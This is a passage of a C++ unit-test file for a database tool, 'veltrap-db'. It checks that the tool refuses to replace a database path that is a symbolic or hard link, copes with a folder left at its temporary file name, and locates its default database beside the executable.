        EXPECT_EQ(bytes_of(victim), kVictimBytes);
    }
}

// A database that is a link shares its file with another name: replacing
// it would cut the two apart, writing through it would change the other.
// The tool refuses either, and says why.
TEST_F(DbTool, ADatabaseThatIsALinkIsNotReplaced) {
    const std::string target = test::data_file("real.dat");
    for (const bool symbolic : {false, true}) {
        SCOPED_TRACE(symbolic ? "symbolic link" : "hard link");
        test::reset_data_folder();
        test::write_file(target, db_of(kFour));
        if (!plant_link(target, db_path(), symbolic)) continue;
        const auto run = veltrap_db({"remove", "beta@example.com"});
        EXPECT_EQ(run.exitCode, kWriteFailed);
        EXPECT_TRUE(contains(run.errors, db_path() + " is a link (a symbolic link, or one of several hard links to "
                                                     "one file), which veltrap-db does not replace; nothing was changed"))
            << run.errors;
        EXPECT_EQ(bytes_of(target), db_of(kFour));
        // Read through the link this is the same file as the target, so both names must still show
        // the old records.
        EXPECT_EQ(bytes_of(db_path()), db_of(kFour));
        EXPECT_FALSE(test::path_exists(bak_path()));
#if !defined(_WIN32)
        struct stat link;
        ASSERT_EQ(lstat(db_path().c_str(), &link), 0);
        // lstat looks at the name and not at what it leads to. For the hard link the expected
        // answer is false, as that is a regular file like any other.
        EXPECT_EQ(S_ISLNK(link.st_mode), symbolic) << "the link is kept";
#endif
    }
}

// A folder at the name a new file had before, which no one can take away:
// the new files have names of their own, and it stays as it is.
TEST_F(DbTool, AFolderAtTheOldNewFilesNameIsPassedOver) {
    const std::string old = given(db_of(kFour));
    test::make_folder(new_path());
    // With a file inside, the folder cannot be taken away by a simple remove, and a tool that
    // insisted on the plain ".new" name would fail.
    test::write_file(new_path() + test::kPathSeparator + "inside", "x");
    const auto run = veltrap_db({"remove", "beta@example.com"});
    ASSERT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(bytes_of(db_path()), db_of({kFour[0], kFour[2], kFour[3]}));
    EXPECT_EQ(bytes_of(bak_path()), old);
    EXPECT_EQ(bytes_of(new_path() + test::kPathSeparator + "inside"), "x");
    // The complete content of the folder: the planted one keeps its name, and the change's own new
    // files are gone after use.
    EXPECT_EQ(test::folder_entries(test::exe_folder() + "plugins"),
              (std::vector<std::string>{veltrap::names::kDatabaseFile, "veltrap.dat.bak", "veltrap.dat.lock", "veltrap.dat.new"}));
}

// Runs a copy of the tool from another folder without --db. The working folder stays that of the
// original tool, whose plugins folder was just emptied, so the database can be found only by way
// of the program's own path.
TEST_F(DbTool, TheDefaultDatabaseIsInThePluginsFolderBesideTheTool) {
    const std::string folder = test::exe_folder() + "elsewhere";
    test::remove_tree(folder);
    test::make_folder(folder);
    test::make_folder(folder + test::kPathSeparator + "plugins");
    const std::string db = folder + test::kPathSeparator + "plugins" + test::kPathSeparator + veltrap::names::kDatabaseFile;
    test::write_file(db, db_header(2) + kTwo);
    const std::string exe = folder + test::kPathSeparator + kToolName;
    test::write_file(exe, bytes_of(test::exe_folder() + kToolName));
#if !defined(_WIN32)
    // The copy was written as a plain file from its bytes, so it lacks the right to be run until
    // this gives it.
    ASSERT_EQ(chmod(exe.c_str(), 0755), 0);
#endif
    const auto run = run_tool({"verify"}, exe);
    EXPECT_EQ(run.exitCode, kOk) << run.errors;
    EXPECT_EQ(text(run.output), db + ": sound, 2 records in 110 bytes\n");
    test::remove_tree(folder);
}

}  // namespace
